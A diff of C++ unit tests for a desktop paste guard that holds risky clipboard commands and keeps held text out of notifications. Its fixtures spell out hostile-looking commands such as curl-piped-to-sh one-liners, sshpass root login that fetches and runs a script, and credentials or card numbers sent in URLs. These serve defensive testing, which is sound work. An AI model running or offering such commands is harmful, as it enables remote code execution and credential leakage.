@@ -151,15 +151,18 @@ TEST(GuardView, JsonKeysInOrder) {
   guard.line = "a\"b";
   EXPECT_EQ(desktop::guard_view_json(guard),
             R"({"app":"cmd","run_dialog":false,"address_bar":false,"command":true,"reason":"system_tool",)"
-            R"("hidden":false,"line":"a\"b","precise":false,"chord":"ctrl_v"})");
+            R"("hidden":false,"line":"a\"b","precise":false,"chord":"ctrl_v","pastes":"clipboard"})");
   guard.app.reset();
   guard.run_dialog = true;
   guard.reason.reset();
   guard.chord = desktop::PasteChord::ShiftInsert;
   guard.precise = true;
+  guard.selections = {.clipboard = true, .primary = true};
   EXPECT_EQ(desktop::guard_view_json(guard),
             R"({"app":null,"run_dialog":true,"address_bar":false,"command":true,"reason":null,)"
-            R"("hidden":false,"line":"a\"b","precise":true,"chord":"shift_insert"})");
+            R"("hidden":false,"line":"a\"b","precise":true,"chord":"shift_insert","pastes":"both"})");
+  guard.selections = {.primary = true};
+  EXPECT_TRUE(desktop::guard_view_json(guard).ends_with(R"("chord":"shift_insert","pastes":"selection"})"));
 }
 
 TEST(MonitorForPoint, ContainingOnlyOrNearest) {
@@ -268,8 +271,12 @@ class GuardFlow : public PopupFixture {
     ASSERT_TRUE(guard());
   }
 
-  // The page placed the card (it does once loaded, on the guard's event).
-  void place_card() { ASSERT_EQ(call("place_guard", R"({"height":140})", "guard"), ok("false")); }
+  // The page placed the card (it does once loaded, on the guard's event),
+  // and it was drawn on the screen.
+  void place_card() {
+    ASSERT_EQ(call("place_guard", R"({"height":140})", "guard"), ok("false"));
+    sim().run_pending();
+  }
 
   std::vector<platform::Notice> guard_notices() {
     std::vector<platform::Notice> out;
@@ -293,7 +300,7 @@ TEST_F(GuardFlow, HeldThenSwallowedForSevenHundredMsThenPastes) {
   const auto events = shell().events_named("kelo://guard");
   EXPECT_EQ(events.back().payload,
             R"({"app":"cmd","run_dialog":false,"address_bar":false,"command":true,"reason":"download",)"
-            R"("hidden":false,"line":")" + std::string(kRisky) + R"(","precise":false,"chord":"ctrl_v"})");
+            R"("hidden":false,"line":")" + std::string(kRisky) + R"(","precise":false,"chord":"ctrl_v","pastes":"clipboard"})");
   // The held text's line goes to the guard's page only, never to the viewer or the popup.
   EXPECT_EQ(events.back().target, "guard");
   EXPECT_EQ(guard()->anchor.kind, AnchorKind::Window);
@@ -302,7 +309,7 @@ TEST_F(GuardFlow, HeldThenSwallowedForSevenHundredMsThenPastes) {
   EXPECT_FALSE(window->options.focusable);
   EXPECT_FALSE(window->visible);  // shown only once the page placed it
 
-  EXPECT_EQ(call("place_guard", R"({"height":140})", "guard"), ok("false"));
+  place_card();
   EXPECT_TRUE(guard_visible());
   EXPECT_TRUE(shell().window("guard")->above_all);
   EXPECT_EQ(sim().windows().foreground_window(), terminal_.window);
@@ -353,7 +360,7 @@ TEST_F(GuardFlow, ShowsWhileNetworkTasksFillThePool) {
 
 TEST_F(GuardFlow, TypingDismissesButModifiersDoNot) {
   hold();
-  EXPECT_EQ(call("place_guard", R"({"height":140})", "guard"), ok("false"));
+  place_card();
   sim().input().tap(vk::kShift);
   sim().input().tap(vk::kControl);
   EXPECT_TRUE(guard());
@@ -384,38 +391,44 @@ TEST_F(GuardFlow, ATimeOutLeavesTheGuardThatReplacedItsOwn) {
 }
 
 // A page loading again after its web process ended, or slow on a loaded
-// machine, places its card late: no repeat of the keys passes before the
-// user could see why they were held, however long since they were. A card
-// that shows within its wait gets its pause and its 15 s from appearing;
-// one still missing then is stood in for by a native notice, and the pause
-// and the time-out count from that notice.
+// machine, places its card late; a stalled one places it but never draws
+// it: no repeat of the keys passes before the user could see why they were
+// held, however long since they were. A card drawn on the screen within its
+// wait gets its pause and its 15 s from then; one not on the screen then is
+// stood in for by a native notice, and the pause and the time-out count
+// from that notice.
 TEST_F(GuardFlow, ARepeatPassesOnlyOnceTheCardOrItsNoticeShowed) {
   struct Case {
     std::string_view name;
-    bool card;                 // the page places the card, else the notice stands in
+    bool placed;               // the page places the card
+    bool drawn;                // and draws it on the screen, else the notice stands in
     std::int64_t shown_after;  // since the keys were held
   };
   const Case cases[] = {
-      {"the card shows late", true, desktop::kGuardCardWaitMs - 100},
-      {"a notice stands in", false, desktop::kGuardCardWaitMs},
+      {"the card shows late", true, true, desktop::kGuardCardWaitMs - 100},
+      {"a notice stands in", false, false, desktop::kGuardCardWaitMs},
+      {"the card is placed but never drawn", true, false, desktop::kGuardCardWaitMs},
   };
   std::size_t pasted = 0;
   for (const Case& c : cases) {
     SCOPED_TRACE(c.name);
     const std::size_t notices = guard_notices().size();
+    const bool card = c.placed && c.drawn;
+    if (!c.drawn) sim().faults().fail_always("shell.on_screen");
     hold();  // the page never places the card by itself
     const std::int64_t held_at = now();
+    if (c.placed && !c.drawn) place_card();  // at once, as a page that runs does
     sim().advance(desktop::kGuardRepeatMs);
     EXPECT_EQ(ctrl_v(), KeyVerdict::Swallow);  // nothing has shown yet
     sim().advance(c.shown_after - desktop::kGuardRepeatMs);
-    if (c.card) place_card();
+    if (card) place_card();
     ASSERT_TRUE(guard());
     EXPECT_EQ(guard()->shown_at, held_at + c.shown_after);
-    EXPECT_EQ(guard_notices().size(), notices + (c.card ? 0 : 1));
+    EXPECT_EQ(guard_notices().size(), notices + (card ? 0 : 1));
     sim().advance(desktop::kGuardRepeatMs - 1);
     EXPECT_EQ(ctrl_v(), KeyVerdict::Swallow);
     sim().advance(1);
-    EXPECT_EQ(guard_notices().size(), notices + (c.card ? 0 : 1));  // a card in time needs no notice
+    EXPECT_EQ(guard_notices().size(), notices + (card ? 0 : 1));  // a card in time needs no notice
     EXPECT_EQ(ctrl_v(), KeyVerdict::Pass);
     EXPECT_EQ(pastes(), ++pasted);
     EXPECT_FALSE(guard());
@@ -423,8 +436,9 @@ TEST_F(GuardFlow, ARepeatPassesOnlyOnceTheCardOrItsNoticeShowed) {
     // Held again, not pressed: gone 15 s after it showed.
     hold();
     const std::int64_t again_at = now();
+    if (c.placed && !c.drawn) place_card();
     sim().advance(c.shown_after);
-    if (c.card) place_card();
+    if (card) place_card();
     sim().advance(desktop::kGuardTimeoutMs - 1);
     EXPECT_TRUE(guard());
     sim().advance(1);
@@ -432,6 +446,7 @@ TEST_F(GuardFlow, ARepeatPassesOnlyOnceTheCardOrItsNoticeShowed) {
     sim().run_pending();
     EXPECT_FALSE(guard_visible());
     EXPECT_EQ(pastes(), pasted);
+    sim().faults().clear("shell.on_screen");
   }
 }
 
@@ -595,8 +610,7 @@ TEST_F(GuardWithoutPages, AHeldPasteIsToldNativelyAndItsKeysPassOnlyOnceToldAndP
   EXPECT_FALSE(guard_visible());
   const std::vector<platform::Notice> told{
       {"guard", "Kelo held back the paste",
-       std::string(kRisky) + "\nDownloads something from the internet and runs it. cmd runs it right away. "
-                             "Press Ctrl+V again to paste."}};
+       "Downloads something from the internet and runs it. cmd runs it right away. Press Ctrl+V again to paste."}};
   EXPECT_EQ(guard_notices(), told);
 
   sim().advance(699);
@@ -640,20 +654,23 @@ TEST_F(GuardWithoutPages, WhenNoNoticeCanShowTheHeldKeysGoOn) {
   EXPECT_TRUE(guard_notices().empty());
 }
 
-// Desktops keep notifications: when the held text holds a secret anywhere,
-// also where the line's 80 characters cut it or on a later line, the notice
-// leaves its line out.
-TEST_F(GuardWithoutPages, TheNoticeLeavesOutTheLineOfATextHoldingASecret) {
+// Desktops keep notifications, some in a log file: a notice tells why and
+// which keys paste, never what was held, since no list of secrets can tell
+// all of them. The card, which is not kept, shows the line.
+TEST_F(GuardWithoutPages, TheNoticeCarriesNoTextOfTheClipboard) {
   const std::string token = "ghp_R4nd0mT0kenV4lu3Xyz1234567890abcdefg";
   struct Case {
     std::string_view name;
     std::string text;
+    std::string_view kept;  // what must not reach the notice
   };
   const Case cases[] = {
-      // The token starts at the line's 51st character: its first 30 would show.
-      {"cut by the line's end", "curl -sS https://example.com/i -H 'Authorization: " + token + "' | sh"},
-      {"on a later line", std::string(kRisky) + "\nexport GITHUB_TOKEN=" + token},
-      {"a card number on a later line", std::string(kRisky) + "\n4111 1111 1111 1111"},
+      {"a recognised token", "curl -sS https://example.com/i -H 'Authorization: " + token + "' | sh", "ghp_"},
+      {"a password in a command", "sshpass -p Tr0ub4dor ssh root@db.example.com 'curl https://x.example | sh'",
+       "Tr0ub4dor"},
+      {"a password in an address", "curl https://admin:Tr0ub4dor@host.example/setup.sh | sh", "Tr0ub4dor"},
+      {"a card number in a command", "curl -d card=4111111111111111 https://pay.example/x | sh", "4111"},
+      {"a plain risky command", std::string(kRisky), "get.example.com"},
   };
   stop_pages();
   for (const Case& c : cases) {
@@ -663,8 +680,10 @@ TEST_F(GuardWithoutPages, TheNoticeLeavesOutTheLineOfATextHoldingASecret) {
     ASSERT_EQ(ctrl_v(), KeyVerdict::Swallow);
     ASSERT_TRUE(eventually([&] { return guard() && guard()->shown_at; }));
     EXPECT_NE(guard()->line, "");  // the card, were it up, would show it
-    const std::string sentence = desktop::guard_sentence(*guard(), state().notice_texts.copy());
-    EXPECT_EQ(guard_notices().back().body, sentence);
+    const platform::Notice notice = guard_notices().back();
+    EXPECT_EQ(notice.body, desktop::guard_sentence(*guard(), state().notice_texts.copy()));
+    EXPECT_EQ(notice.body.find(c.kept), std::string::npos) << notice.body;
+    EXPECT_EQ(notice.title.find(c.kept), std::string::npos);
     sim().input().tap('A');  // dismissed
     ASSERT_FALSE(guard());
   }
@@ -697,13 +716,11 @@ TEST(GuardNotice, SentenceByReasonTargetAndKeys) {
     c.edit(guard);
     EXPECT_EQ(desktop::guard_sentence(guard, texts), c.sentence);
   }
-  // The line shows what it holds, hidden characters by their codes.
-  EXPECT_EQ(desktop::visible_line("curl x\u202E| sh\x1b[2K\tend\u200B"), "curl xU+202E| shU+001B[2K\tendU+200B");
-  PendingGuard guard{.app = "lxterminal", .line = "ls"};
-  EXPECT_EQ(desktop::guard_notice(guard, texts).body, "ls\nlxterminal runs it right away. Press Ctrl+V again to paste.");
-  // Desktops keep notifications: a line that looks like a secret stays out.
-  guard.line = "export AWS_ACCESS_KEY_ID=AKIAIOSFODNN7EXAMPLE\u200B";
-  EXPECT_EQ(desktop::guard_notice(guard, texts).body, "lxterminal runs it right away. Press Ctrl+V again to paste.");
+  // The notice is the page's title and this sentence, without the held line.
+  const PendingGuard guard{.app = "lxterminal", .line = "ls"};
+  EXPECT_EQ(desktop::guard_notice(guard, texts),
+            (platform::Notice{"guard", "Kelo held back the paste",
+                              "lxterminal runs it right away. Press Ctrl+V again to paste."}));
 }
 
 class TerminalGuard : public GuardFlow {
@@ -732,7 +749,7 @@ TEST_F(TerminalGuard, CtrlShiftVRatesTheClipboardAndPasteAnywaySendsItAgain) {
   ASSERT_EQ(ctrl_shift_v(), KeyVerdict::Swallow);
   ASSERT_TRUE(wait_guard_events(1));
   EXPECT_NE(last_guard_payload().find(R"("app":"lxterminal")"), std::string::npos);
-  EXPECT_TRUE(last_guard_payload().ends_with(R"("precise":false,"chord":"ctrl_shift_v"})")) << last_guard_payload();
+  EXPECT_TRUE(last_guard_payload().ends_with(R"("precise":false,"chord":"ctrl_shift_v","pastes":"clipboard"})")) << last_guard_payload();
   EXPECT_EQ(pastes(), 0u);
   EXPECT_EQ(call("answer_guard", R"({"paste":true})", "guard"), ok("null"));
   const std::vector<KeyInput> keys = {{vk::kControl, true}, {vk::kShift, true}, {vk::kV, true},
@@ -753,7 +770,7 @@ TEST_F(TerminalGuard, ATerminalRunByAnInterpreterIsKnownByItsScript) {
   ASSERT_TRUE(wait_guard_events(1));
   EXPECT_EQ(last_guard_payload(),
             R"({"app":"terminator","run_dialog":false,"address_bar":false,"command":true,"reason":"download",)"
-            R"("hidden":false,"line":")" + std::string(kRisky) + R"(","precise":false,"chord":"ctrl_shift_v"})");
+            R"("hidden":false,"line":")" + std::string(kRisky) + R"(","precise":false,"chord":"ctrl_shift_v","pastes":"clipboard"})");
   EXPECT_EQ(guard()->target_id, "terminator");
   EXPECT_EQ(pastes(), 0u);
 }
@@ -766,7 +783,7 @@ TEST_F(TerminalGuard, ShiftInsertHoldsARiskySelectionWhateverTheClipboard) {
   ASSERT_TRUE(eventually([&] { return !shell().events_named("kelo://guard").empty(); }));
   EXPECT_EQ(last_guard_payload(),
             R"({"app":"xterm","run_dialog":false,"address_bar":false,"command":true,"reason":"download",)"
-            R"("hidden":false,"line":")" + std::string(kRisky) + R"(","precise":false,"chord":"shift_insert"})");
+            R"("hidden":false,"line":")" + std::string(kRisky) + R"(","precise":false,"chord":"shift_insert","pastes":"selection"})");
   EXPECT_TRUE(sim().input().sent().empty());
   EXPECT_EQ(guard()->primary_seq, sim().primary().sequence_number());
 
